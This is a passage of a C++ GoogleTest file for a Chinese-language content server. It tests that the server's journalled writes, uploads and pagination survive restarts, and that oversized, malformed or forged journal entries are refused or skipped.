// What the server keeps and what it refuses to keep: writes under its home folder that are back
// after a restart, request bodies over the limit refused, uploads on disk rather than in memory,
// a request log without large bodies, and the start-up advert on some starts only.
#include <gtest/gtest.h>
#include <httplib.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <set>
#include <tuple>
#include <vector>

#include "ServerTestFixture.h"
#include "server/PictureFactory.h"
#include "support/HeapInUse.h"

namespace zept::server::testing {
namespace {

constexpr const char* kBoundReader = "2010000004";
constexpr const char* kCommentedStatus = "3589120000010087";  // by 2010000002, with comments

// What a logged request keeps of its body's fields and files.
size_t keptBytes(const RecordedRequest& r) {
  size_t n = r.body.size();
  for (const auto& [name, value] : r.formParams) n += name.size() + value.size();
  for (const auto& f : r.files)
    n += f.name.size() + f.filename.size() + f.contentType.size() + f.content.size();
  return n;
}

class ServerKeepingTest : public ::testing::Test {
 protected:
  void SetUp() override {
    home = std::filesystem::temp_directory_path() /
           ("zept-server-keeping-" + std::to_string(::getpid()) + "-" +
            ::testing::UnitTest::GetInstance()->current_test_info()->name());
    std::filesystem::remove_all(home);
  }
  void TearDown() override {
    client.reset();
    server.reset();
    std::filesystem::remove_all(home);
  }

  // A server over the same home and clients file as any before it.
  void startServer(ContentServer::Options options = {}) {
    client.reset();
    server.reset();
    options.homeDir = home;
    options.clientsFile = home / "clients.json";
    server = std::make_unique<ContentServer>(options);
    server->start();
    client = std::make_unique<httplib::Client>("127.0.0.1", server->port());
    client->set_read_timeout(20);
  }
  Json call(const std::string& path, Params queryParams, Params form = {}) {
    std::string target = path + "?" + query(queryParams);
    auto r = client->Post(target.c_str(), query(form), "application/x-www-form-urlencoded");
    if (!r || r->status != 200) {
      ADD_FAILURE() << path << ": " << (r ? r->status : -1);
      return Json();
    }
    return Json::parse(r->body);
  }
  std::string registerClient() {
    return call("/Accounts/Register.aspx", {{"std", kStd}}, {{"imsi", "9"}})["ResultObj"];
  }
  Json write(const std::string& path, Params form) {
    return call(path, {{"keys", key}, {"std", kStd}}, form);
  }
  Json read(const std::string& path, Params params) {
    std::string target = path + "?keys=" + key + "&std=" + kStd + "&" + query(params);
    auto r = client->Get(target.c_str());
    return r && r->status == 200 ? Json::parse(r->body) : Json();
  }
  Json wall() { return read("/Channels/Channel.aspx", {{"channel_id", "2"}, {"max_id", "0"}}); }
  // A reply's text with this server's address written as "{base}", to compare replies of
  // servers on other ports.
  std::string portless(const Json& reply) const {
    std::string text = reply.dump();
    std::string base = "http://127.0.0.1:" + std::to_string(server->port());
    for (size_t at = text.find(base); at != std::string::npos; at = text.find(base, at))
      text.replace(at, base.size(), "{base}");
    return text;
  }

  std::filesystem::path home;
  std::unique_ptr<ContentServer> server;
  std::unique_ptr<httplib::Client> client;
  std::string key;
};

TEST_F(ServerKeepingTest, WritesAreBackAfterARestart) {
  startServer();
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}})["ResultBoolean"]);
  Json posted = write("/Operates/StatusesUpdate.aspx", {{"content", "重启之后还在吗"}});
  ASSERT_EQ(true, posted["ResultBoolean"]);
  // A picture post, a comment, a like, a favourite and a followed seminar post.
  httplib::MultipartFormDataItems upload = {
      {"content", "门店新陈列", "", ""},
      {"imgfile", aPhoto(200000), "file", "application/octet-stream"}};
  auto up =
      client->Post(("/Operates/StatusesUpload.aspx?keys=" + key + "&std=2.0").c_str(), upload);
  ASSERT_TRUE(up);
  ASSERT_EQ(true, Json::parse(up->body)["ResultBoolean"]);
  ASSERT_TRUE(write("/Operates/StatusesComment.aspx",
                    {{"blog_id", kCommentedStatus}, {"content", "记下了"}})
                  .contains("id"));
  Json liked = write("/Operates/Like.aspx", {{"blog_id", kCommentedStatus}});
  ASSERT_EQ(true, write("/Operates/FavoritesCreate.aspx",
                        {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
  Json seminar = read("/Dialog/GetDialogPost.aspx", {{"event_id", "1"}, {"max_id", "0"}});
  ASSERT_FALSE(seminar["statuses"].empty());
  std::string seminarPost = std::to_string(seminar["statuses"][0]["c_ziza_blog_Id"].get<int64_t>());
  ASSERT_EQ(true, write("/Dialog/WatchDialogPost.aspx",
                        {{"event_id", "1"},
                         {"u_id", kBoundReader},
                         {"ziza_blog_id", seminarPost}})["ResultBoolean"]);

  std::string wallBefore = portless(wall());
  std::string commentsBefore =
      portless(read("/Channels/Comments.aspx", {{"blog_id", kCommentedStatus}, {"max_id", "0"}}));
  auto picture = [&](const Json& page) {
    std::string url = page["statuses"][0]["original_pic"];
    auto r = client->Get(url.substr(url.find("/pic/")).c_str());
    return r ? r->body : std::string();
  };
  std::string pictureBefore = picture(wall());
  EXPECT_EQ(200000u, pictureBefore.size());

  startServer();
  EXPECT_EQ(wallBefore, portless(wall()));
  EXPECT_EQ(pictureBefore, picture(wall()));
  EXPECT_EQ(commentsBefore, portless(read("/Channels/Comments.aspx",
                                          {{"blog_id", kCommentedStatus}, {"max_id", "0"}})));
  // The like counts once, for the reader who gave it, and stays counted.
  Json again = write("/Operates/Like.aspx", {{"blog_id", kCommentedStatus}});
  EXPECT_EQ(liked["ResultObj"]["likes"], again["ResultObj"]["likes"]);
  Json favourites = read("/Channels/Channel.aspx", {{"channel_id", "5"}, {"max_id", "0"}});
  ASSERT_EQ(1u, favourites["statuses"].size());
  EXPECT_EQ(kCommentedStatus, std::to_string(favourites["statuses"][0]["id"].get<int64_t>()));
  EXPECT_EQ(
      1u,
      read("/Dialog/GetWatchDialogPost.aspx", {{"event_id", "1"}, {"u_id", kBoundReader}}).size());
  // A new post follows the ones kept, as if the server had never stopped.
  Json next = write("/Operates/StatusesUpdate.aspx", {{"content", "又一条"}});
  EXPECT_GT(next["ResultObj"]["eid"].get<int64_t>(), posted["ResultObj"]["eid"].get<int64_t>());
}

// Every list a reader pages (the whole feed, the status wall, an area's, a topic's, the hot list,
// a search) gives, page after page by the cursors the app sends, the statuses a plain look at
// every status the server holds gives, newest first, and the update stamps the newest time of
// each: after posts of the reader's, deletes of the newest, the oldest and one between, and a
// restart.  A page numbered past every status shows none, however large its number.
TEST_F(ServerKeepingTest, EveryListPagesAsAPlainLookAtEveryStatusThroughPostsDeletesAndARestart) {
  startServer();
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}})["ResultBoolean"]);
  std::vector<int64_t> posted;
  for (int i = 0; i < 45; ++i) {
    const std::string text =
        "墙上第" + std::to_string(i) + "条" + (i % 3 ? "" : " #渠道变革# probe");
    Json reply = call("/Operates/StatusesUpdate.aspx",
                      {{"keys", key}, {"std", kStd}, {"group_id", std::to_string(i % 4)}},
                      {{"content", text}});
    ASSERT_EQ(reply["ResultBoolean"], true) << reply.dump();
    posted.push_back(reply["ResultObj"]["id"].get<int64_t>());
  }
  for (int64_t gone : {posted.back(), posted.front(), posted[20]})
    ASSERT_EQ(write("/Operates/StatusesDestroy.aspx",
                    {{"blog_id", std::to_string(gone)}})["ResultBoolean"],
              true);

  struct List {
    const char* what;
    std::string path;
    std::function<bool(const DemoStatus&)> on;
  };
  auto listed = [](const DemoStatus& s) { return !s.product && !s.channels.empty(); };
  const std::vector<List> lists = {
      {"the whole feed", "/Channels/FeedV2.aspx?channel_id=0", listed},
      {"the wall", "/Channels/Channel.aspx?channel_id=2",
       [](const DemoStatus& s) {
         return std::find(s.channels.begin(), s.channels.end(), "2") != s.channels.end();
       }},
      {"an area", "/Channels/UserTimeLine.aspx?group_id=2",
       [&](const DemoStatus& s) { return listed(s) && s.area == 2; }},
      {"a topic", "/Channels/TopicTimeLine.aspx?topicId=2",
       [](const DemoStatus& s) {
         return std::find(s.topics.begin(), s.topics.end(), 2) != s.topics.end();
       }},
      {"the hot list", "/Channels/HotItems.aspx?is2x=1",
       [&](const DemoStatus& s) { return listed(s) && s.hot; }},
      {"a search", "/Search/Search.aspx?keyword=PROBE",
       [&](const DemoStatus& s) { return listed(s) && s.text.find("probe") != std::string::npos; }},
  };
  auto expectListsAsPlain = [&](const char* when) {
    SCOPED_TRACE(when);
    for (const List& list : lists) {
      SCOPED_TRACE(list.what);
      std::vector<int64_t> plain;
      for (const DemoStatus* s : server->data().everyStatus())
        if (list.on(*s)) plain.push_back(s->eid);
      std::sort(plain.begin(), plain.end(), std::greater<>());
      ASSERT_FALSE(plain.empty());
      // Page 1 from max_id 0, then each page from the cursor the one before gave.
      std::vector<int64_t> paged;
      std::string cursor = "max_id=0";
      for (int page = 0; page < 10 && !cursor.empty(); ++page) {
        auto r = client->Get(list.path + "&keys=" + key + "&std=" + kStd + "&" + cursor);
        ASSERT_TRUE(r && r->status == 200);
        Json one = Json::parse(r->body);
        EXPECT_EQ(one["total_number"], plain.size() - paged.size());
        for (const Json& s : one["statuses"]) paged.push_back(s["eid"].get<int64_t>());
        cursor = one["next_cursor"].is_null()
                     ? std::string()
                     : "since_id=" + std::to_string(one["next_cursor"].get<int64_t>());
      }
      EXPECT_EQ(paged, plain);
      // By page number, and past them all.
      for (const char* page : {"2", "4611686018427387906"}) {
        auto r = client->Get(list.path + "&keys=" + key + "&std=" + kStd + "&page=" + page);
        ASSERT_TRUE(r && r->status == 200);
        Json one = Json::parse(r->body);
        std::vector<int64_t> shown;
        for (const Json& s : one["statuses"]) shown.push_back(s["eid"].get<int64_t>());
        const size_t from =
            std::string(page) == "2" ? std::min<size_t>(20, plain.size()) : plain.size();
        EXPECT_EQ(shown,
                  std::vector<int64_t>(plain.begin() + long(from),
                                       plain.begin() + long(std::min(from + 20, plain.size()))))
            << "page " << page;
      }
    }
    // The wall's stamp is its newest status's time, also after its newest was deleted.
    int64_t newest = -1;
    for (const DemoStatus* s : server->data().everyStatus())
      if (std::find(s->channels.begin(), s->channels.end(), "2") != s->channels.end())
        newest = std::max(newest, s->time);
    Json check = read("/UnRead/CheckUpdate.aspx", {{"channel_ids", "2"}});
    ASSERT_EQ(check["channels"].size(), 1u);
    EXPECT_EQ(check["channels"][0]["updt"], formatDemoTime(newest));
  };
  expectListsAsPlain("after posts and deletes");
  startServer();
  expectListsAsPlain("after a restart");
}

// A refused write is kept in the journal as it came, and refused again when it is replayed.
TEST_F(ServerKeepingTest, APostRefusedAsTooLongStaysRefusedAfterARestart) {
  startServer();
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}})["ResultBoolean"]);
  ASSERT_EQ(true, write("/Operates/StatusesUpdate.aspx", {{"content", "短的"}})["ResultBoolean"]);
  ASSERT_EQ(false, write("/Operates/StatusesUpdate.aspx",
                         {{"content", std::string(281, 'x')}})["ResultBoolean"]);
  ASSERT_EQ(false, write("/Operates/StatusesComment.aspx",
                         {{"blog_id", kCommentedStatus}, {"content", std::string(841, 'x')}})
                       .contains("id"));
  const std::string wallBefore = portless(wall());
  const std::string commentsBefore =
      portless(read("/Channels/Comments.aspx", {{"blog_id", kCommentedStatus}, {"max_id", "0"}}));

  startServer();
  EXPECT_EQ(wallBefore, portless(wall()));
  EXPECT_EQ(commentsBefore, portless(read("/Channels/Comments.aspx",
                                          {{"blog_id", kCommentedStatus}, {"max_id", "0"}})));
  EXPECT_EQ("短的", wall()["statuses"][0]["text"]);
}
// The journal keeps no refused write: a text of control characters, one of blanks, and the
// removal of a favourite never made leave no line, and a restart shows none of them.
TEST_F(ServerKeepingTest, RefusedTextsAndRemovalsOfNothingLeaveNoJournalLine) {
  startServer();
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}})["ResultBoolean"]);
  auto journalLines = [&] {
    std::ifstream in(home / "writes.jsonl");
    size_t n = 0;
    for (std::string line; std::getline(in, line);) ++n;
    return n;
  };
  const size_t before = journalLines();
  const std::string controls = "x" + std::string(300 << 10, '\x01');
  EXPECT_EQ(false,
            write("/Operates/StatusesUpdate.aspx", {{"content", controls}})["ResultBoolean"]);
  EXPECT_EQ(false, write("/Operates/StatusesComment.aspx",
                         {{"blog_id", kCommentedStatus}, {"content", controls}})
                       .value("ResultBoolean", true));
  EXPECT_EQ(false, write("/Operates/StatusesUpdate.aspx", {{"content", " \n "}})["ResultBoolean"]);
  EXPECT_EQ(false, write("/Operates/FavoritesDestroy.aspx",
                         {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
  EXPECT_EQ(before, journalLines());
  const std::string wallBefore = portless(wall());
  startServer();
  EXPECT_EQ(wallBefore, portless(wall()));
}

// A write taken again that changes nothing (a like, a favourite, a closed advert), or an advert
// that is shown nowhere closed, is answered as done and leaves no journal line: sending it over
// and over, with a client that bound nothing or the app's fallback key, grows no file.
TEST_F(ServerKeepingTest, WritesThatChangeNothingLeaveNoJournalLine) {
  startServer();
  key = registerClient();
  auto journalLines = [&] {
    std::ifstream in(home / "writes.jsonl");
    size_t n = 0;
    for (std::string line; std::getline(in, line);) ++n;
    return n;
  };
  ASSERT_EQ(true, write("/Operates/Like.aspx", {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
  ASSERT_EQ(true, write("/Operates/FavoritesCreate.aspx",
                        {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
  ASSERT_EQ(true, write("/AD/AD_Hide.aspx", {{"id", "702"}})["ResultBoolean"]);
  const size_t lines = journalLines();
  EXPECT_EQ(3u, lines);
  for (int i = 0; i < 50; ++i) {
    EXPECT_EQ(true, write("/Operates/Like.aspx", {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
    EXPECT_EQ(true, write("/Operates/FavoritesCreate.aspx",
                          {{"blog_id", kCommentedStatus}})["ResultBoolean"]);
    EXPECT_EQ(true, write("/AD/AD_Hide.aspx", {{"id", "702"}})["ResultBoolean"]);
    EXPECT_EQ(true, call("/AD/AD_Hide.aspx", {{"keys", kFallbackKey}, {"std", kStd}},
                         {{"id", std::to_string(900000 + i)}})["ResultBoolean"]);
  }
  EXPECT_EQ(lines, journalLines());
  // What was done once is still there after a restart, the like counted once.
  Json counts = read("/Channels/CountInfo.aspx", {{"channel_ids", "2"}});
  startServer();
  EXPECT_EQ(counts.dump(), read("/Channels/CountInfo.aspx", {{"channel_ids", "2"}}).dump());
  EXPECT_EQ(3u, journalLines());
}

// A write keeps its fields in the journal that every start reads back: one that carries more
// than any composer sends, in fields no handler reads, is refused whole and keeps nothing,
// while the longest text a composer sends, with its ids beside it, is still taken.
TEST_F(ServerKeepingTest, AWriteCarryingMoreThanAComposerSendsIsRefusedAndKeepsNothing) {
  startServer();
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}})["ResultBoolean"]);
  const auto journalSize = [&] { return std::filesystem::file_size(home / "writes.jsonl"); };
  ASSERT_EQ(true,
            write("/Operates/StatusesUpdate.aspx", {{"content", "先有一条"}})["ResultBoolean"]);
  const auto before = journalSize();
  const std::string controls(300 << 10, '\x01');
  httplib::Params manyFields = {{"blog_id", kCommentedStatus}};
  for (int i = 0; i < 3000; ++i) manyFields.emplace("f" + std::to_string(i), "v");
  struct Case {
    const char* what;
    const char* path;
    httplib::Params form;
  };
  const std::vector<Case> cases = {
      {"a post with a field of control characters",
       "/Operates/StatusesUpdate.aspx",
       {{"content", "正文不长"}, {"junk", controls}}},
      {"a post with a long name of a field",
       "/Operates/StatusesUpdate.aspx",
       {{"content", "正文不长"}, {std::string(20000, 'n'), "v"}}},
      {"a comment with a long id",
       "/Operates/StatusesComment.aspx",
       {{"blog_id", kCommentedStatus + std::string(20000, '0')}, {"content", "评论不长"}}},
      {"a favourite with many fields", "/Operates/FavoritesCreate.aspx", manyFields},
  };
  for (const auto& c : cases) {
    auto r = client->Post(std::string(c.path) + "?keys=" + key + "&std=" + kStd, c.form);
    ASSERT_TRUE(r) << c.what;
    Json reply = Json::parse(r->body, nullptr, false);
    EXPECT_EQ(false, reply.value("ResultBoolean", true)) << c.what;
    EXPECT_EQ("内容超过字数限制", reply.value("ResultMsg", "")) << c.what;
  }
  EXPECT_EQ(before, journalSize());
  // The longest text, its ids and the app's own fields beside it still go through.
  const std::string longest(4096, 'x');
  EXPECT_EQ(true, write("/Operates/StatusesRepost.aspx", {{"blog_id", kCommentedStatus},
                                                          {"is_comment", "1"},
                                                          {"content", longest},
                                                          {"group_id", "0"}})["ResultBoolean"]);
  EXPECT_LT(journalSize() - before, 16u * 1024);
  const std::string wallBefore = portless(wall());
  startServer();
  EXPECT_EQ(wallBefore, portless(wall()));
}

TEST_F(ServerKeepingTest, ABoundReaderCommentsAndPostsUnderThePlatformsNameAlsoAfterARestart) {
  // An account of the platform's own, which the content server's demo does not know.
  const char* platformReader = "3100000001";
  zept::server::PlatformAccount account;
  account.id = std::stoll(platformReader);
  account.name = account.screenName = "阅读者小周";
  startServer();
  server->knowAccount(account);
  key = registerClient();
  ASSERT_TRUE(
      write("/Accounts/Bind.aspx", {{"uid", platformReader}, {"token", "t"}})["ResultBoolean"]);
  Json comment = write("/Operates/StatusesComment.aspx",
                       {{"blog_id", kCommentedStatus}, {"content", "署名了吗"}});
  EXPECT_EQ(comment["user"]["screen_name"], "阅读者小周") << comment.dump();
  auto newestCommenter = [&] {
    Json page = read("/Channels/Comments.aspx", {{"blog_id", kCommentedStatus}, {"max_id", "0"}});
    for (const auto& c : page["comments"])
      if (c["text"] == "署名了吗") return c["user"].value("screen_name", "");
    return std::string("(none)");
  };
  EXPECT_EQ(newestCommenter(), "阅读者小周");
  // A post too, on the status wall.
  ASSERT_EQ(true,
            write("/Operates/StatusesUpdate.aspx", {{"content", "署名的微博"}})["ResultBoolean"]);
  auto poster = [&] {
    Json page = wall();
    for (const auto& s : page["statuses"])
      if (s["text"] == "署名的微博") return s["user"].value("screen_name", "");
    return std::string("(none)");
  };
  EXPECT_EQ(poster(), "阅读者小周");

  // Started again, the kept comment is replayed before the platform names its account: once it
  // does, the comment carries the name again.
  startServer();
  server->knowAccount(account);
  EXPECT_EQ(newestCommenter(), "阅读者小周");
  EXPECT_EQ(poster(), "阅读者小周");
}

TEST_F(ServerKeepingTest, ARestartGivesBackOnlyWhatWasAcceptedUnderTheAccountThatWroteIt) {
  startServer();
  key = registerClient();
  auto bind = [&](const char* uid) {
    ASSERT_EQ(true, write("/Accounts/Bind.aspx", {{"uid", uid}, {"token", "t"}})["ResultBoolean"]);
  };
  // Unbound, the app names no account (an empty "u_id"): posts, comments and reposts are
  // refused, as is a like of a status that is gone; a favourite is the client key's.
  const std::string post = "/Operates/StatusesUpdate.aspx";
  EXPECT_EQ(false, write(post, {{"u_id", ""}, {"content", "未绑定时写的"}})["ResultBoolean"]);
  EXPECT_FALSE(write("/Operates/StatusesComment.aspx",
                     {{"u_id", ""}, {"blog_id", kCommentedStatus}, {"content", "未绑定的评论"}})
                   .contains("id"));
  EXPECT_EQ(false,
            write("/Operates/StatusesRepost.aspx", {{"u_id", ""},
                                                    {"blog_id", kCommentedStatus},
                                                    {"content", "未绑定的转发"}})["ResultBoolean"]);
  EXPECT_EQ(false, write("/Operates/Like.aspx",
                         {{"u_id", ""}, {"blog_id", "999999999"}})["ResultBoolean"]);
  httplib::MultipartFormDataItems upload = {
      {"u_id", "", "", ""}, {"content", "未绑定的图片"}, {"imgfile", aPhoto(), "f", "image/jpeg"}};
  auto up =
      client->Post(("/Operates/StatusesUpload.aspx?keys=" + key + "&std=2.0").c_str(), upload);
  ASSERT_TRUE(up);
  EXPECT_EQ(false, Json::parse(up->body)["ResultBoolean"]);
  ASSERT_EQ(true, write("/Operates/FavoritesCreate.aspx",
                        {{"u_id", ""}, {"blog_id", kCommentedStatus}})["ResultBoolean"]);
  // Bound to one account and then to another, still naming none: each post is its writer's.
  bind(kBoundReader);
  Json first = write(post, {{"u_id", ""}, {"content", "第一个帐号的微博"}});
  bind("2010000005");
  Json second = write(post, {{"u_id", ""}, {"content", "第二个帐号的微博"}});
  ASSERT_EQ(true, first["ResultBoolean"]);
  ASSERT_EQ(true, second["ResultBoolean"]);
  auto comments = [&] {
    return portless(
        read("/Channels/Comments.aspx", {{"blog_id", kCommentedStatus}, {"max_id", "0"}}));
  };
  auto favourites = [&] {
    return portless(read("/Channels/Channel.aspx", {{"channel_id", "5"}, {"max_id", "0"}}));
  };
  std::string wallBefore = portless(wall()), commentsBefore = comments(),
              favouritesBefore = favourites();

  startServer();
  EXPECT_EQ(wallBefore, portless(wall()));
  EXPECT_EQ(commentsBefore, comments());
  EXPECT_EQ(favouritesBefore, favourites());
  // The client's posts, newest first, with their ids and authors as they were written.
  using Post = std::tuple<std::string, int64_t, int64_t>;
  std::vector<Post> posts;
  Json page = wall();
  for (const auto& s : page["statuses"]) {
    std::string text = s["text"];
    if (text.ends_with("帐号的微博") || text.starts_with("未绑定"))
      posts.emplace_back(s["text"], s["id"], s["user"]["id"]);
  }
  EXPECT_EQ(posts, (std::vector<Post>{
                       {"第二个帐号的微博", second["ResultObj"]["id"], 2010000005},
                       {"第一个帐号的微博", first["ResultObj"]["id"], 2010000004},
                   }));
  // A refused upload keeps no file.
  EXPECT_TRUE(std::filesystem::is_empty(home / "uploads"));
}

TEST_F(ServerKeepingTest, ALineCutShortByACrashIsSkipped) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  write("/Operates/StatusesUpdate.aspx", {{"content", "第一条"}});
  server.reset();
  {
    std::ofstream journal(home / "writes.jsonl", std::ios::app);
    journal << R"({"time":1371000000,"path":"/Operates/StatusesUpd)";
  }
  startServer();
  Json statuses = wall()["statuses"];
  ASSERT_FALSE(statuses.empty());
  EXPECT_EQ("第一条", statuses[0]["text"].get<std::string>());
  // Writing goes on after the damaged line.
  write("/Operates/StatusesUpdate.aspx", {{"content", "第二条"}});
  startServer();
  EXPECT_EQ("第二条", wall()["statuses"][0]["text"].get<std::string>());
}

TEST_F(ServerKeepingTest, AJournalLineThatIsNotAWriteIsSkippedAndCounted) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  write("/Operates/StatusesUpdate.aspx", {{"content", "第一条"}});
  server.reset();
  const std::string post = R"("path":"/Operates/StatusesUpdate.aspx")";
  const std::string query = R"("query":[["keys","K"],["u_id","2010000004"]])";
  const std::string form = R"("form":[["content","x"]])";
  const std::string lines[] = {
      R"({"path":5})",
      R"({"time":"x",)" + post + "," + query + "," + form + R"(,"files":[]})",
      R"({"time":1,)" + post + "," + query + "," + form + R"(,"files":[1]})",
      R"({"time":1,)" + post + "," + query + "," + form + R"(,"files":[{"name":5}]})",
      R"({"time":1,)" + post + "," + query + "," + form + "}",
      R"({"time":1,)" + post + "," + query + R"(,"form":[["content",7]],"files":[]})",
      R"({"time":1,)" + post + R"(,"query":{},)" + form + R"(,"files":[]})",
      R"({"time":1,)" + post + "," + query + "," + form + R"(,"files":[],"bound":5})",
      // Ids of another kind, missing or out of their series.
      R"({"time":1,)" + post + "," + query + "," + form + R"(,"files":[],"ids":5})",
      R"({"time":1,)" + post + "," + query + "," + form + R"(,"files":[],"ids":{"status":1}})",
      R"({"time":1,)" + post + "," + query + "," + form +
          R"(,"files":[],"ids":{"status":-1,"comment":4000000000000001,"seminarPost":1}})",
      R"({"time":1,)" + post + "," + query + "," + form +
          R"(,"files":[],"ids":{"status":3600000000000001,"comment":4000000000000001,"seminarPost":1}})",
      R"({"time":1,)" + post + "," + query + "," + form +
          R"(,"files":[],"ids":{"status":1,"comment":5,"seminarPost":1}})",
      R"([1,2,3])",
      R"(garbage)",
  };
  {
    std::ofstream journal(home / "writes.jsonl", std::ios::app);
    for (const std::string& line : lines) journal << line << "\n";
    journal << R"({"time":1371000000,)" << post << "," << query
            << R"(,"form":[["content","最后一条"]],"files":[]})"
            << "\n";
  }
  ::testing::internal::CaptureStderr();
  startServer();
  std::string said = ::testing::internal::GetCapturedStderr();
  EXPECT_NE(said.find(std::to_string(std::size(lines)) + " lines of"), std::string::npos) << said;
  // The writes around them are back.
  std::vector<std::string> texts;
  Json page = wall();
  for (const auto& s : page["statuses"]) texts.push_back(s["text"]);
  ASSERT_GE(texts.size(), 2u) << page.dump();
  EXPECT_EQ("最后一条", texts[0]);
  EXPECT_EQ("第一条", texts[1]);
}

// A line's ids name the records its write made, and ids are never given twice: a line naming
// the demo's own records (a line written over other demo data, or by hand) is refused and said,
// and their records stay as they are.
TEST_F(ServerKeepingTest, AJournalLineNamingTheDemosOwnIdsIsRefusedAndLeavesTheirRecordsAlone) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  const Json comments =
      read("/Channels/Comments.aspx", {{"blog_id", kCommentedStatus}, {"max_id", "0"}});
  ASSERT_FALSE(comments["comments"].empty());
  const int64_t demoComment = comments["comments"][0]["id"];
  const int64_t demoStatus = std::stoll(kCommentedStatus) - 3589120000000000;
  const std::string wallBefore = portless(wall()), commentsBefore = portless(comments);
  server.reset();
  {
    std::ofstream journal(home / "writes.jsonl", std::ios::app);
    const std::string ids = R"("ids":{"status":)" + std::to_string(demoStatus) + R"(,"comment":)" +
                            std::to_string(demoComment) + R"(,"seminarPost":1})";
    journal << R"({"time":1371000000,"path":"/Operates/StatusesUpdate.aspx","query":[["keys","K"],)"
            << R"(["u_id","2010000004"]],"form":[["content","手写的一条"]],"files":[],)" << ids
            << "}\n";
    journal
        << R"({"time":1371000001,"path":"/Operates/StatusesComment.aspx","query":[["keys","K"],)"
        << R"(["u_id","2010000004"]],"form":[["blog_id",")" << kCommentedStatus
        << R"("],["content","手写的评论"]],"files":[],)" << ids << "}\n";
  }
  ::testing::internal::CaptureStderr();
  startServer();
  const std::string said = ::testing::internal::GetCapturedStderr();
  EXPECT_NE(said.find("line 1 of"), std::string::npos) << said;
  EXPECT_NE(said.find("gives the status " + std::to_string(demoStatus) + " again"),
            std::string::npos)
      << said;
  EXPECT_NE(said.find("2 lines of"), std::string::npos) << said;
  EXPECT_EQ(portless(read("/Channels/Comments.aspx",
                          {{"blog_id", kCommentedStatus}, {"max_id", "0"}})),
            commentsBefore);
  EXPECT_EQ(portless(wall()), wallBefore);
}

// A deleted status's id, and its comments', name nothing ever after: a favourite or a like of
// the deleted one never becomes one of the next post, before or after a restart, also over a
// journal of an earlier server (whose lines carry no ids and which gave the newest deleted
// status's id again).
TEST_F(ServerKeepingTest, ADeletedStatusesIdIsNeverGivenToAnotherPost) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  auto post = [&](const char* text) {
    return write("/Operates/StatusesUpdate.aspx", {{"content", text}})["ResultObj"];
  };
  auto commentOn = [&](const Json& status, const char* text) {
    return write("/Operates/StatusesComment.aspx",
                 {{"blog_id", std::to_string(status["id"].get<int64_t>())}, {"content", text}})
        .value("id", int64_t{0});
  };
  auto favourites = [&] {
    std::set<int64_t> out;
    const Json page = read("/Channels/Channel.aspx", {{"channel_id", "5"}, {"max_id", "0"}});
    for (const Json& s : page["statuses"]) out.insert(s["eid"].get<int64_t>());
    return out;
  };
  auto destroy = [&](const Json& status) {
    return write("/Operates/StatusesDestroy.aspx",
                 {{"blog_id", std::to_string(status["id"].get<int64_t>())}})["ResultBoolean"];
  };
  const Json first = post("第一条");
  const Json newest = post("删掉的一条");
  const int64_t deletedComment = commentOn(newest, "删掉的评论");
  ASSERT_NE(deletedComment, 0);
  ASSERT_EQ(write("/Operates/FavoritesCreate.aspx",
                  {{"blog_id", std::to_string(newest["id"].get<int64_t>())}})["ResultBoolean"],
            true);
  ASSERT_EQ(write("/Operates/Like.aspx", {{"blog_id", std::to_string(newest["id"].get<int64_t>())}})
                ["ResultObj"]["likes"],
            1);
  ASSERT_EQ(destroy(newest), true);

  std::set<int64_t> given = {first["eid"], newest["eid"]};
  std::set<int64_t> givenComments = {deletedComment};
  // Each new post and comment has an id of its own, no favourite and no like.
  auto expectFresh = [&](const char* text) {
    const Json next = post(text);
    ASSERT_TRUE(next.contains("eid")) << next.dump();
    EXPECT_TRUE(given.insert(next["eid"].get<int64_t>()).second) << next.dump();
    EXPECT_FALSE(favourites().count(next["eid"].get<int64_t>()));
    EXPECT_EQ(write("/Operates/Like.aspx", {{"blog_id", std::to_string(next["id"].get<int64_t>())}})
                  ["ResultObj"]["likes"],
              1);
    EXPECT_TRUE(givenComments.insert(commentOn(next, "新的评论")).second);
  };
  {
    SCOPED_TRACE("while running");
    expectFresh("下一条");
  }
  {
    SCOPED_TRACE("after a restart");
    startServer();
    expectFresh("重启后的一条");
  }
  {
    SCOPED_TRACE("over an earlier server's journal, without ids");
    server.reset();
    std::string journal;
    {
      std::ifstream in(home / "writes.jsonl");
      for (std::string line; std::getline(in, line);) {
        Json entry = Json::parse(line);
        ASSERT_TRUE(entry.contains("ids"));
        entry.erase("ids");
        journal += entry.dump() + "\n";
        // Kept up to the delete of the newest, the journal as an earlier server left it.
        if (line.find("StatusesDestroy") != std::string::npos) break;
      }
    }
    std::ofstream(home / "writes.jsonl", std::ios::trunc) << journal;
    given = {first["eid"], newest["eid"]};
    givenComments = {deletedComment};
    startServer();
    ASSERT_EQ(post("第一条").value("eid", int64_t{0}) > first["eid"].get<int64_t>(), true);
    expectFresh("再下一条");
  }
}

// A line given again (repeated at the end) or one whose ids a damaged digit turned into
// another record's is refused and said on stderr: the record it names keeps what others wrote
// on it, and no later write moves onto it.
TEST_F(ServerKeepingTest, AReplayedLineWhoseIdsNameARecordThereIsRefused) {
  startServer();
  key = registerClient();
  write("/Accounts/Bind.aspx", {{"uid", kBoundReader}, {"token", "t"}});
  auto post = [&](const char* text) {
